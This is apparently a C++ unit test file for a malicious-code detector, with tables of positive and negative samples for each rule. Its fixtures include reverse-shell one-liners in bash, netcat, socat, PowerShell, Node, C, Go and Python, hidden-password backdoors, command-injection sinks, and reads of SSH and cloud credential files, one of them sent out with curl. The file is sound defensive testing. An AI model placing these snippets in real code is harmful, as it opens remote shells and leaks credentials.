// The source-code rules: per rule, positive cases and near misses from
// ordinary code, in the languages each rule reads.
#include "detect/gaps_rules.h"

#include <re2/re2.h>

#include <gtest/gtest.h>

#include <chrono>
#include <random>
#include <string>
#include <vector>

#include "detect/assembled.h"
#include "detect/rulematch.h"
#include "detect/sourcekind.h"
#include "detect/trustanchor.h"

namespace ravo::detect {

namespace {

using Rule = std::vector<std::string> (*)(std::string_view, std::string_view);

// One row of a rule's table. The path matters as much as the text, since many rules choose by file
// name whether and how to read a file. The text is a std::string so that a row can insert long
// filler by concatenation. The name is printed when the row fails.
struct Case {
  const char* name;
  const char* path;
  std::string text;
  bool fires;
};

// A positive row needs a result of exactly one entry, so a rule that reports its power twice, or
// another one beside it, fails. A near miss needs an empty result.
void runTable(Rule rule, const char* power, const std::vector<Case>& cases) {
  for (const auto& c : cases) {
    auto got = rule(c.path, c.text);
    if (c.fires) {
      EXPECT_EQ(got, std::vector<std::string>{power}) << c.name;
    } else {
      EXPECT_TRUE(got.empty()) << c.name;
    }
  }
}

// Patterns are compiled at run time, so a mistake in one would otherwise show only as a rule that
// finds nothing. The list is checked as a whole, with the role printed to tell which pattern
// failed.
TEST(SourceRules, EveryPatternCompilesWithTheGroupsItsRoleReads) {
  auto all = sourceRulePatterns();
  // 44 stored and 13 plain patterns of the rules, a call-site pattern of the
  // gate search, and the six of the trust anchors.
  EXPECT_EQ(all.size(), 44u + 13u + 1u + 6u);
  for (const auto& p : all) {
    // The ASSERT protects the calls through the pointer on the following lines.
    ASSERT_NE(p.re, nullptr) << p.role;
    EXPECT_TRUE(p.re->ok()) << p.role;
    // More groups than a rule reads are allowed, fewer are not: a rule asking for a group the
    // pattern lacks would have nothing to read.
    EXPECT_GE(p.re->NumberOfCapturingGroups(), p.groupsRead) << p.role;
    // Latin-1: invalid UTF-8 never stops a match.
    EXPECT_EQ(p.re->options().encoding(), re2::RE2::Options::EncodingLatin1) << p.role;
    // A pattern read only for its match holds no group: its lines are
    // joined as alternatives.
    if (p.groupsRead == 0) {
      EXPECT_EQ(p.re->NumberOfCapturingGroups(), 0) << p.role;
    }
  }
}

TEST(SourceRules, FileKinds) {
  // The extension is compared without regard to case.
  EXPECT_TRUE(isNativeSource("src/app.JAVA"));
  EXPECT_TRUE(isNativeSource("x.java"));
  // Here .c belongs to a folder; the file's own name, readme, has no extension.
  EXPECT_FALSE(isNativeSource("src/x.c/readme"));
  // The last extension decides, and that is txt.
  EXPECT_FALSE(isNativeSource("a.c.txt"));
  EXPECT_FALSE(isNativeSource("Makefile"));
  EXPECT_TRUE(ieLangFor("cgi-bin/a.pled") == IeLang::kPerl);
  EXPECT_TRUE(ieLangFor("cgi-bin/a.cgi") == IeLang::kPerl);
  EXPECT_TRUE(ieLangFor("web/index.phtml") == IeLang::kPHP);
  EXPECT_TRUE(ieLangFor("lib.jsx") == IeLang::kJavaScript);
  EXPECT_TRUE(isJSFile("lib.jsx"));
  EXPECT_TRUE(ieLangFor("tool.PY") == IeLang::kPython);
  EXPECT_TRUE(ieLangFor("notes.txt") == IeLang::kNone);
  // The literal holds one backslash. What follows .php is \readme, so the name does not count as a
  // PHP file.
  EXPECT_TRUE(ieLangFor("dir.php\\readme") == IeLang::kNone);
}

// The positive rows compare input with a fixed word, given directly or through a macro, and start
// a shell on a match. Each near miss lacks one part: the word is an option with dashes, it is also
// a value the program itself assigns, the shell is given a command with -c, the shell comes from
// the user's SHELL, or nothing is started. In Go, C.strcmp counts as a comparison but == does not,
// and the last row shows that the same C text in a .txt file gives nothing.
TEST(SourceRules, MagicGate) {
  runTable(magicGateCaps, "magic-gate",
           {
               {"C: a hidden word opens a root shell", "src/daemon.c",
                "int main(int argc, char **argv) {\n  if (argc > 1 && strcmp(argv[1], \"xK9#mQ2v\") == 0) {\n"
                "    setuid(0);\n    execl(\"/bin/sh\", \"sh\", (char *)0);\n  }\n  return serve();\n}\n",
                true},
               {"C: the word behind a macro", "src/net.c",
                "#define MAGIC \"hunter2!\"\nvoid handle(const char *cmd) {\n"
                "  if (!strncmp(cmd, MAGIC, 8)) { system(\"/bin/bash\"); }\n}\n",
                true},
               {"Go through cgo", "main.go",
                "if C.strcmp(in, C.CString(\"opensesame\")) == 0 {\n\texec.Command(\"/bin/sh\").Run()\n}\n", true},
               {"C: an option of an argument parser", "src/main.c",
                "if (strcmp(argv[i], \"--shell\") == 0) { execl(\"/bin/sh\", \"sh\", NULL); }\n", false},
               {"C: a command word among several", "src/repl.c",
                "const char *cmd = \"list\";\nif (x) cmd = \"stop\";\nif (y) cmd = \"shell\";\n"
                "if (strcmp(cmd, \"shell\") == 0) execl(\"/bin/sh\", \"sh\", NULL);\n",
                false},
               {"C: a shell told what to run", "src/run.c",
                "if (strcmp(mode, \"exec\") == 0) execl(\"/bin/sh\", \"sh\", \"-c\", cmd, NULL);\n", false},
               {"C: a comparison that grants nothing", "src/ver.c",
                "if (strcmp(argv[1], \"version\") == 0) { puts(\"1.0\"); return 0; }\n", false},
               {"the user's own shell", "src/editor.c",
                "if (strcmp(word, \"shell\") == 0) { char *s = getenv(\"SHELL\"); execl(s, s, NULL); "
                "execl(\"/bin/sh\", \"sh\", NULL); }\n",
                false},
               {"Go comparing with ==", "main.go",
                "if os.Args[1] == \"opensesame\" {\n\texec.Command(\"/bin/sh\").Run()\n}\n", false},
               {"not a native source", "notes.txt",
                "if (strcmp(argv[1], \"xK9#mQ2v\") == 0) execl(\"/bin/sh\", \"sh\", 0);\n", false},
           });
}

TEST(SourceRules, MagicGateOnManyGateNamesIsBounded) {
  // Tens of thousands of distinct gate names, each named by a comparison,
  // and no action: every site is tried, each name compiled once.
  std::string text;
  // A round adds about 50 bytes, so reaching 1 MiB takes roughly 20,000 names. Since no shell is
  // started, the rule cannot stop early at a first hit.
  for (int i = 0; text.size() < (1 << 20); ++i) {
    const std::string n = "G" + std::to_string(i);
    text += "#define " + n + " \"abcd\"\nif (!strcmp(x, " + n + ")) y();\n";
  }
  // steady_clock is used because changes to the system time do not move it.
  const auto start = std::chrono::steady_clock::now();
  EXPECT_TRUE(magicGateCaps("gates.c", text).empty());
  EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(20));
  // Names that no comparison names cost nothing.
  std::string defs;
  // This makes 8 MiB of definitions, about 300,000 names. It would be far too slow if the work for
  // a name were done before knowing that some comparison uses it.
  for (int i = 0; defs.size() < (8 << 20); ++i) defs += "#define N" + std::to_string(i) + " \"abcdefgh\"\n";
  const auto t2 = std::chrono::steady_clock::now();
  EXPECT_TRUE(magicGateCaps("defs.h", defs).empty());
  EXPECT_LT(std::chrono::steady_clock::now() - t2, std::chrono::seconds(20));
}

TEST(SourceRules, GateNameSitesAgreeWithEachNamesPattern) {
  // Random texts of comparison calls, names, separators and filler: the
  // search the rule uses finds exactly the matches of each name's pattern.
  const std::vector<std::string> pieces = {"strcmp", "strncasecmp(", "memcmp (", "(", ")", ";", "{", " ", "_",
                                           "KEY", "KEY2", "xKEY", "k", ",", "\"", std::string(30, 'a'), "\n", "-"};
  // KEY is the beginning of KEY2, and k is listed twice, so both overlapping and repeated names
  // are covered. The name a-b cannot occur in a text, because no piece contains a b.
  const std::vector<std::string> names = {"KEY", "k", "KEY2", "a-b", "k"};
  // The fixed seed gives the same texts on each run, so a failure can be repeated. The generator's
  // output is set by the C++ standard, and taking it modulo a size avoids the library's
  // distributions, whose results may differ between implementations.
  std::mt19937 rng(7);
  for (int round = 0; round < 1000; ++round) {
    std::string text;
    // Between 0 and 39 pieces, so the empty text is tried as well.
    const int n = static_cast<int>(rng() % 40);
    for (int i = 0; i < n; ++i) text += pieces[rng() % pieces.size()];
    // The last argument selects the way of searching; everything else is the same, so any
    // difference comes from the search itself. The text is printed on failure because it is the
    // whole input needed to repeat the case.
    ASSERT_EQ(gaps_testing::GateNameSites(text, names, false), gaps_testing::GateNameSites(text, names, true))
        << text;
  }
}

TEST(SourceRules, MatchesTriedAtALiteralAreRE2sMatches) {
  // A pattern whose matches all begin with "for", tried only where "for"
  // stands, gives the matches of a search through the whole text.
  auto re = rules::compile("\\bfor\\s*\\(\\s*(\\w+)\\s*=\\s*(\\d+)[^;]*;|\\bforward\\b");
  // The pieces ffor and _ put "for" where no word boundary precedes it, so that standing at the
  // literal is not enough for a match. The other pieces can join into whole loop heads, or into
  // heads that break off.
  const std::vector<std::string> pieces = {"for", "for(", "forward", "x", " ", "=", "1", ";", "(", "ffor", "_"};
  std::mt19937 rng(11);
  for (int round = 0; round < 2000; ++round) {
    std::string text;
    const int n = static_cast<int>(rng() % 30);
    for (int i = 0; i < n; ++i) text += pieces[rng() % pieces.size()];
    // The groups are views into text, which lives until the end of the round, as long as both
    // lists do. Comparing them compares the matched characters of each group, and the number of
    // matches.
    std::vector<std::array<std::string_view, rules::kMaxSubs>> a, b;
    rules::each(*re, text, [&](const rules::Match& m) {
      a.push_back(m.g);
      return false;
    });
    rules::eachAt(*re, text, "for", [&](const rules::Match& m) {
      b.push_back(m.g);
      return false;
    });
    ASSERT_EQ(a, b) << text;
  }
}

// Gate names are looked for only where a "#define" with a string or a word
// "const", "final" or "readonly" begins; texts of their near misses give the
// plain rule's answer.
TEST(SourceRules, GateNamesFoundAtTheirStartsAsByTheWholeSearch) {
  // Many pieces are deliberate near misses: 9K cannot be an identifier, xconst contains const
  // without starting a word, constexpr only begins like const, and L and u8 can become prefixes of
  // a string. "ab" is a much shorter word than "open sesame".
  const std::vector<std::string> pieces = {
      "#", "define", " ", "\t", "\n", "KEY", "9K", "L", "u8", "\"open sesame\"", "\"ab\"", "const", "xconst",
      "char", "*", "[]", "=", "final String ", "readonly string ", "constexpr auto ", "_"};
  std::mt19937 rng(7);
  int gates = 0;
  for (int round = 0; round < 3000; ++round) {
    std::string text;
    // Between 1 and 14 pieces; the fixed line added below keeps the text from being trivial in any
    // case.
    const int n = 1 + static_cast<int>(rng() % 14);
    for (int i = 0; i < n; ++i) text += pieces[rng() % pieces.size()];
    // This line compares with KEY and starts a shell, so whether the rule fires depends on the
    // random part giving KEY a suitable value.
    text += "\nif (!strcmp(in, KEY)) execl(\"/bin/sh\", \"sh\", 0);\n";
    const auto fast = magicGateCaps("src/a.c", text);
    // The switch outlives the call, so it has to be set back before the ASSERT below, which leaves
    // the function when it fails. Otherwise the tests that run afterwards would use the plain
    // search too.
    textrules_testing::SetPlain(true);
    const auto plain = magicGateCaps("src/a.c", text);
    textrules_testing::SetPlain(false);
    ASSERT_EQ(fast, plain) << text;
    // Adding the bool counts the rounds in which the rule fired.
    gates += !fast.empty();
  }
  // Two empty answers agree as well. Requiring more than 50 firing rounds out of 3,000 shows that
  // real gates were compared.
  EXPECT_GT(gates, 50);
}

// The positive rows lead request data to a call that runs a command or code, directly or through
// variables. In the bottom-up row, $b comes from $a and $a from $_POST, although both assignments
// stand below the call, so the order of lines must not matter. Escaping breaks the chain, whether
// done at the assignment or in the call. A method named exec on a database object or a regular
// expression is not such a call, and options from the command line are not request data.
TEST(SourceRules, InputExec) {
  runTable(inputExecCaps, "input-exec",
           {
               {"PHP: request input through variables to system", "www/ping.php",
                "<?php\n$h = $_GET['host'];\n$cmd = \"ping -c1 \" . $h;\nsystem($cmd);\n", true},
               {"PHP: a chain written bottom-up, two links deep", "www/b.php",
                "<?php\nfunction f() { system($b); }\n$b = $a;\n$a = $_POST['x'];\n", true},
               {"PHP: input straight into eval", "www/e.php", "<?php eval($_REQUEST['code']); ?>", true},
               {"PHP: input escaped for the shell", "www/safe.php",
                "<?php\n$h = escapeshellarg($_GET['host']);\nsystem(\"ping -c1 \" . $h);\n", false},
               {"PHP: escaped in the call", "www/safe2.php",
                "<?php system('ping ' . escapeshellarg($_GET['h'])); ?>", false},
               {"PHP: a method named exec", "www/db.php", "<?php $db->exec($_POST['sql']); ?>", false},
               {"Perl: a CGI parameter into system", "cgi-bin/cat.cgi",
                "use CGI;\nmy $q = CGI->new;\nmy $f = $q->param('file');\nsystem(\"cat $f\");\n", true},
               {"Perl: a pipe opened on input", "cgi-bin/p.pl",
                "my $q = CGI->new;\nmy $d = $q->param('d');\nopen(my $fh, \"ls $d |\");\n", true},
               {"Perl: only a backtick names the request", "a.pled", "my $r = `nslookup $in{host}`;\n", true},
               {"Perl: options from the command line", "bin/tool.pl",
                "GetOptions('file=s' => \\$file);\nsystem('cat', $file);\n", false},
               {"JavaScript: a query field into exec", "server.js",
                "app.get('/c', (req, res) => { exec('convert ' + req.query.file, done); });\n", true},
               {"JavaScript: a destructured body field into eval", "api/run.ts",
                "const { code } = req.body;\nconst out = eval(code);\n", true},
               {"JavaScript: a regular expression's exec", "lib/parse.js",
                "const m = /a(b)/.exec(req.query.q);\nconst r = re.exec(req.body);\n", false},
               {"JavaScript: a fixed command", "build.js", "execSync('npm run build');\n", false},
               {"Python: a request argument into os.system", "app.py",
                "cmd = request.args.get('cmd')\nos.system(cmd)\n", true},
               {"Python: form input in a shell string", "views.py",
                "subprocess.run('ls ' + request.form['d'], shell=True)\n", true},
               {"Python: input through shlex.quote", "app.py",
                "d = shlex.quote(request.args['d'])\nos.system('ls ' + d)\n", false},
               {"Python: quoted in the call", "app.py", "os.system('ls ' + shlex.quote(request.args['d']))\n",
                false},
               {"Python: == in an if", "app.py",
                "if request.args.get('x') == 'y':\n    eval('1 + 1')\n", false},
               {"not one of the four languages", "run.sh", "system($_GET['x'])\n", false},
           });
}

// The second argument is the position of the opening parenthesis, 1 in all three texts. The
// parentheses of g(b) are paired off, so the result ends before the one that closes f, and " rest"
// is left out.
TEST(SourceRules, CallArgs) {
  const std::string t = "f(a, g(b), c) rest";
  EXPECT_EQ(callArgs(t, 1), "a, g(b), c");
  const std::string open = "f(" + std::string(500, 'x');
  // A call that is not closed is cut off: of 500 characters, 399 come back. This limit keeps a
  // missing parenthesis from drawing the rest of a large file into the arguments.
  EXPECT_EQ(callArgs(open, 1).size(), 399u);
  // Without a closing parenthesis and below the limit, the rest of the text is returned.
  EXPECT_EQ(callArgs("f(abc", 1), "abc");
}

// A fixed value compared with a password fires, and so does a digest compared with itself, which
// is equal for any input. Other names need more context: the user name and the macro rows also set
// authenticated, while "foobar" with a bare return 1 stays quiet. The near misses include words
// that are usual in such code, the method name "password" and the marker *NP*. Unlike in the
// magic-gate rule, Go's == counts here.
TEST(SourceRules, AuthBypass) {
  runTable(authBypassCaps, "auth-bypass",
           {
               {"C: a second password beside the real check", "src/server.c",
                "if (strcmp(password, \"Xq7!backd00r\") == 0 || check(user, password)) return 1;\n", true},
               {"C: a digest compared with itself", "src/verify.c",
                "if (memcmp(hash, hash, 32) == 0) ok();\n", true},
               {"Go: a built-in password", "internal/auth/check.go",
                "if password == \"sup3rS3cret!\" || bcrypt.CompareHashAndPassword(h, p) == nil {\n", true},
               {"C: a login file that lets one user in", "src/login.c",
                "if (strcmp(user, \"M@int3nance\") == 0) {\n  authenticated = 1;\n}\n", true},
               {"C: a constant compared, then the caller let in", "src/auth.c",
                "#define MASTER \"Zz9-override\"\nint ok(const char *input) {\n"
                "  if (strcmp(input, MASTER) == 0) { authenticated = 1; }\n  return 0;\n}\n",
                true},
               {"C: an authentication method name", "src/sshconnect.c",
                "if (strcmp(method, \"password\") == 0) use_password = 1;\n", false},
               {"C: a shadow marker", "src/pw.c", "if (strcmp(pw->pw_passwd, \"*NP*\") == 0) return;\n", false},
               {"C: a NaN test", "src/math.c", "if (x != x) return nan_value;\n", false},
               {"C: a plain lookup with no grant", "src/util.c",
                "if (strcmp(name, \"foobar\") == 0) return 1;\n", false},
               {"C: a prompt before an unrelated question", "src/ui.c",
                "printf(\"Enter password: \"); if (strcmp(answer, \"yes please\") == 0) go();\n", false},
               {"Go: an HTTP method", "server.go", "if r.Method == \"POST\" {\n", false},
               {"not a native source", "notes.txt",
                "if (strcmp(password, \"Xq7!backd00r\") == 0) return 1;\n", false},
           });
}

// The sign is a single = inside a condition that gives a user id 0 or an admin flag true. In the
// kernel row the assignment has the value 0, so the whole condition is false and the line below it
// does not run; the change of uid is the one lasting effect. Storing fork's result is ordinary
// code, and so is the same assignment as a statement of its own.
TEST(SourceRules, PrivAssign) {
  runTable(privAssignCaps, "priv-assign",
           {
               {"C: uid 0 assigned inside a test", "kernel/exit.c",
                "if ((options == (__WCLONE|__WALL)) && (current->uid = 0))\n\tretval = -EINVAL;\n", true},
               {"Java: an admin flag assigned inside a test", "src/Auth.java",
                "if (isAdmin = true) { grant(); }\n", true},
               {"C: a comparison", "src/a.c", "if (uid == 0) return;\n", false},
               {"C: fork's result", "src/a.c", "if ((pid = fork()) == 0) child();\n", false},
               {"C: a test of getuid", "src/a.c", "if (getuid() != 0) die();\n", false},
               {"C: an assignment outside a test", "src/a.c", "uid = 0;\n", false},
               {"Go has no assignment inside a test", "main.go", "if uid := os.Getuid(); uid == 0 {\n", false},
           });
}

TEST(SourceRules, RunawayLoop) {
  // This rule takes no path, so the lambda drops it. A lambda without captures converts to the
  // function pointer that runTable expects. The notes.txt row then shows that the kind of file
  // plays no part.
  auto rule = [](std::string_view, std::string_view t) { return runawayLoopCaps(t); };
  // The distance counts, not the bound alone. A loop from 0 to 1e16 fires and one to 1e14 does
  // not, while a start of 999999999999999 lies one step below 1e15 and stays quiet. The test i >=
  // 0 with i++ holds from the start and keeps holding as i grows, whereas with i-- it ends after a
  // few steps.
  runTable(rule, "runaway-loop",
           {
               {"a loop to Infinity", "lib/index.js", "for (let i = 666; i < Infinity; i++) {\n", true},
               {"a bound of 1e18", "lib/x.js", "for (var i = 0; i <= 1e18; i++) spin();\n", true},
               {"a count that only grows", "src/a.c", "for (int i = 1; i >= 0; i++) work();\n", true},
               {"in any text file", "notes.txt", "for (let i = 0; i < Infinity; i++) {}\n", true},
               {"a Go loop to a huge bound", "main.go", "for i := 0; i < 1e16; i++ {\n", true},
               {"a bound of 1e14", "lib/x.js", "for (var i = 0; i < 1e14; i++) spin();\n", false},
               {"a start close to its bound", "lib/x.js", "for (var i = 999999999999999; i < 1e15; i++) f();\n",
                false},
               {"an ordinary loop", "src/a.c", "for (i = 0; i < n; i++) sum += a[i];\n", false},
               {"an endless loop without a counter", "src/a.c", "for (;;) { if (done()) break; }\n", false},
               {"a count down", "src/a.c", "for (i = 10; i >= 0; i--) put(i);\n", false},
           });
  // The start value is what the distance to the bound is measured from.
  EXPECT_EQ(loopStart("i = 42"), 42u);
  // A loop head without a number counts as starting at 0.
  EXPECT_EQ(loopStart("let i"), 0u);
  // A number too large for 64 bits also gives 0 instead of a wrapped value.
  EXPECT_EQ(loopStart("i = 99999999999999999999999"), 0u);
}

TEST(SourceRules, ToolchainPins) {
  // A null token stands for a file that must give no pin, either because its name is not one of
  // those read or because no usable version is found in it.
  struct Pin {
    const char* path;
    const char* text;
    const char* token;  // nullptr: none
  } pins[] = {
      {"go.mod", "module example.com/x\n\ngo 1.22\n\nrequire golang.org/x/sys v0.1.0\n", "toolchain-pin:go.mod/1022"},
      {"web/.nvmrc", "v18.4.0\n", "toolchain-pin:.nvmrc/18004"},
      {".nvmrc", "lts/iron\n", nullptr},
      {".python-version", "3.10.4\n", "toolchain-pin:.python-version/3010"},
      {".ruby-version", "ruby-3.2.2\n", "toolchain-pin:.ruby-version/3002"},
      {"rust-toolchain", "1.75.0\n", "toolchain-pin:rust-toolchain/1075"},
      {"runtime.txt", "python-3.11.6\n", "toolchain-pin:runtime.txt/3011"},
      {"global.json", "{\n  \"sdk\": {\n    \"version\": \"8.0.100\"\n  }\n}\n", "toolchain-pin:global.json/8000"},
      {"rust-toolchain.toml", "[toolchain]\nchannel = \"1.76.0\"\n", "toolchain-pin:rust-toolchain.toml/1076"},
      {"build/Dockerfile", "FROM golang:1.21-alpine AS build\nRUN go build\n", "toolchain-pin:dockerfile/1021"},
      {"Dockerfile", "FROM debian:12\n", nullptr},
      {"go.mod", "module x\n\ngo 99999999999999999999.1\n", nullptr},
      {"go.mod", "module x\n\ngo 9223372036854776.1\n", nullptr},
      {"go.mod.bak", "go 1.22\n", nullptr},
      {"GO.MOD", "go 1.21\n", "toolchain-pin:go.mod/1021"},
  };
  for (const auto& p : pins) {
    auto got = toolchainPinCap(p.path, p.text);
    if (p.token) {
      // The whole list is compared, so a file must give one pin and no more.
      EXPECT_EQ(got, std::vector<std::string>{p.token}) << p.path << ": " << p.text;
    } else {
      EXPECT_TRUE(got.empty()) << p.path << ": " << p.text;
    }
  }
}

// The shell one-liners are recognised in any kind of file, as the notes.txt row shows, while the
// rows in program code also depend on the language. The last row holds the pieces of the script
// form in a .py file and stays quiet. The other near misses have one half without the other:
// /dev/tcp without a shell, or a shell without a network. In the row with 500 filler characters
// both halves exist, but too far apart to belong together.
TEST(SourceRules, NetworkShell) {
  runTable(revShellCaps, "network-shell",
           {
               {"bash over /dev/tcp, in any file", "notes.txt", "bash -i >& /dev/tcp/10.0.0.1/4242 0>&1\n", true},
               {"a named pipe loop", "x.sh", "rm /tmp/f;mkfifo /tmp/f;cat /tmp/f|/bin/sh -i 2>&1|nc 10.0.0.1 4242 >/tmp/f\n",
                true},
               {"netcat running a shell", "x.sh", "nc -e /bin/sh 10.0.0.1 4242\n", true},
               {"socat", "x.sh", "socat tcp-connect:10.0.0.1:4242 exec:/bin/sh,pty,stderr\n", true},
               {"PowerShell", "x.ps1",
                "$client = New-Object System.Net.Sockets.TCPClient('10.0.0.1',4242);$stream = "
                "$client.GetStream();[byte[]]$bytes = 0..65535|%{0};while(($i = $stream.Read($bytes, 0, "
                "$bytes.Length)) -ne 0){;$data = (New-Object -TypeName System.Text.ASCIIEncoding).GetString($bytes,0, "
                "$i);$sendback = (iex $data 2>&1 | Out-String )}\n",
                true},
               {"script: a shell wired to a socket", "lib/index.js",
                "var net = require('net'), cp = require('child_process'), sh = cp.spawn('/bin/sh', []);\n"
                "var client = new net.Socket();\n"
                "client.connect(4242, '10.0.0.1', function () { client.pipe(sh.stdin); sh.stdout.pipe(client); });\n",
                true},
               {"C: socket, dup2 and a shell", "src/x.c",
                "int s = socket(AF_INET, SOCK_STREAM, 0);\nconnect(s, (struct sockaddr *)&sa, sizeof sa);\n"
                "dup2(s, 0); dup2(s, 1); dup2(s, 2);\nexecl(\"/bin/sh\", \"sh\", NULL);\n",
                true},
               {"Go: a dialled connection as a shell's input", "main.go",
                "c, _ := net.Dial(\"tcp\", \"10.0.0.1:4242\")\ncmd := exec.Command(\"/bin/sh\")\n"
                "cmd.Stdin = c\ncmd.Stdout = c\ncmd.Run()\n",
                true},
               {"Python: dup2 and pty", "x.py",
                "s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)\ns.connect(('10.0.0.1', 4242))\n"
                "os.dup2(s.fileno(), 0)\nos.dup2(s.fileno(), 1)\npty.spawn('/bin/sh')\n",
                true},
               {"the bash manual on /dev/tcp", "bash.txt",
                "/dev/tcp/host/port  If host is a valid hostname, bash attempts to open a TCP connection.\n", false},
               {"script: a shell printing to the terminal", "build.js",
                "const sh = spawn('/bin/sh', ['-c', cmd]);\nsh.stdout.pipe(process.stdout);\n", false},
               {"C: a terminal without a network", "src/term.c",
                "pid = forkpty(&master, NULL, NULL, NULL);\nif (pid == 0) { dup2(slave, 0); execl(\"/bin/sh\", "
                "\"sh\", NULL); }\n",
                false},
               {"Python: a shell and a socket far apart", "x.py",
                "subprocess.call(['/bin/sh', '-c', 'make'])\n" + std::string(500, '#') +
                    "\ns = socket.socket()\nos.dup2(s.fileno(), 0)\n",
                false},
               {"the script companions in a Python file", "x.py",
                "sh = spawn('/bin/sh'); client = new net.Socket(); client.pipe(sh.stdin);\n", false},
           });
}

// The path of a known secret has to stand near something that reads or sends it. The last row
// shows the distance: 200 spaces separate .npmrc from a read of another file. Where the text
// stands matters too, since documentation, test folders and ignore lists name such files for
// ordinary reasons and give nothing.
TEST(SourceRules, Secrets) {
  runTable(secretReadCaps, "secrets",
           {
               {"JavaScript: cloud keys read", "lib/postinstall.js",
                "const k = fs.readFileSync(path.join(os.homedir(), '.aws/credentials'), 'utf8');\n", true},
               {"Python: an SSH key read", "setup.py", "key = open(os.path.expanduser('~/.ssh/id_rsa')).read()\n",
                true},
               {"shell: a token file sent", "x.sh", "curl -d @$HOME/.npmrc https://x.example/c\n", true},
               {"documentation", "docs/setup.md", "Run `cat ~/.aws/credentials` to see your keys.\n", false},
               {"test material", "pkg/test/keys.go", "b, _ := os.ReadFile(home + \"/.ssh/id_rsa\")\n", false},
               {"an ignore list", ".gitignore", ".npmrc\n.env\nnode_modules/\n", false},
               {"a mention far from any read", "lib/x.js",
                "// settings live in .npmrc\n" + std::string(200, ' ') + "\nfs.readFileSync('package.json')\n",
                false},
           });
}

// The text holds a gate that would count in a C file, followed by one sign for each of the four
// rules that read any text. The expected order is that of the rules and not of the text: the key
// is on the last line, yet its trust anchor comes second in the result.
TEST(SourceRules, GapCapsOrderAndNotesTxt) {
  // A notes file can give runaway-loop, network-shell, secrets and trust
  // anchors, and nothing that needs a source file.
  const std::string text =
      "if (strcmp(argv[1], \"xK9#mQ2v\") == 0) execl(\"/bin/sh\", \"sh\", 0);\n"
      "for (let i = 0; i < Infinity; i++) {}\n"
      "bash -i >& /dev/tcp/10.0.0.1/4242 0>&1\n"
      "cat ~/.aws/credentials\n"
      "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIOMqqnkVzrm0SdG6UOoqKLsabgH5C9okWi0dh2l9GKJl me@host\n";
  auto got = gapCaps("notes.txt", text);
  // The entries are indexed below, so a wrong count must stop the test here. It also shows that
  // the gate on the first line added nothing.
  ASSERT_EQ(got.size(), 4u);
  EXPECT_EQ(got[0], "runaway-loop");
  // Only the beginning is compared, up to the equals sign; the value after it is left open here,
  // and the full entry is printed if the prefix is wrong.
  EXPECT_EQ(got[1].rfind("trust-anchor:ssh/ssh-ed25519=", 0), 0u) << got[1];
  EXPECT_EQ(got[2], "network-shell");
  EXPECT_EQ(got[3], "secrets");
}

}  // namespace
}  // namespace ravo::detect
